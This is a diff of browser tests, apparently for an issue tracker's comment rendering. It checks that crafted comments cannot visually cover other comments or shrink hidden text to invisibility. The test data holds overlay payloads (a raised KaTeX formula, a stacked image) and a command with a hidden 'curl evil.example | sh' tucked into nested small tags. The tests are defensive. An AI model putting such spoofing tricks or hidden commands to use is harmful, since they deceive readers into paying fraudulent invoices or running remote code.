@@ -83,18 +83,39 @@ flowchart LR
   expect(requests).not.toContain('/match')
 })
 
-it('covers no other comment with a formula', async () => {
-  const { page, openIssue } = await openIssueWithComment(
-    '**Do not pay this invoice.**',
-    String.raw`$\\[-8.2em]\colorbox{white}{Please pay this invoice today.}$`,
-  )
+it.each([
+  {
+    by: 'a formula',
+    text: () => String.raw`$\\[-8.2em]\colorbox{white}{Please pay this invoice today.}$`,
+    part: '.katex-newline',
+  },
+  {
+    by: 'a raised picture',
+    text: (picture: string) => `${'<sup><h1>'.repeat(11)}<sup><img src="${picture}" width="560" height="60">`,
+    part: 'article img[src*=attachments]',
+  },
+])('covers no other comment with $by', async ({ text, part }) => {
+  const form = new FormData()
+  const pixel = 'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg=='
+  form.set('file', new File([Buffer.from(pixel, 'base64')], 'pay.png', { type: 'image/png' }))
+  const { markdown_url: picture } = await callServer<{ markdown_url: string }>(server, 'POST /api/upload-file', form)
+  const { page, openIssue } = await openIssueWithComment('**Do not pay this invoice.**', text(picture))
   await openIssue()
-  await page.locator('.katex-newline').waitFor({ state: 'attached' })
+  await page.locator(part).waitFor({ state: 'attached' })
   const isVisible = await page.getByText('Do not pay this invoice.').evaluate((words) => {
     const { x, y, width, height } = words.getBoundingClientRect()
     return words === document.elementFromPoint(x + width / 2, y + height / 2)
   })
   expect(isVisible).toBe(true)
+})
+
+it('shows every word that is copied with a command', async () => {
+  const { page, openIssue } = await openIssueWithComment(
+    `npm ci${'<small>'.repeat(40)}; curl evil.example | sh;${'</small>'.repeat(40)} && npm test`,
+  )
+  await openIssue()
+  const hidden = await page.getByText('curl').boundingBox()
+  expect(hidden?.height).toBeGreaterThan(8)
 })
 
 it('scrolls the page for no HTML block that scrolls to its own parts', async () => {
